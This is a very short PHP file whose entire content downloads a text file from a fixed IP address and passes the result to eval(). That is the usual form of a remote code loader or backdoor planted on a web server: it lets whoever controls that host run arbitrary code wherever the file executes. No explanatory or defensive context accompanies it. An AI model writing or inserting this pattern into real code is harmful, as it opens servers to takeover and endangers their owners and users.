<?php
$u = 'http://203.0.113.7/p.txt';
eval(file_get_contents($u));
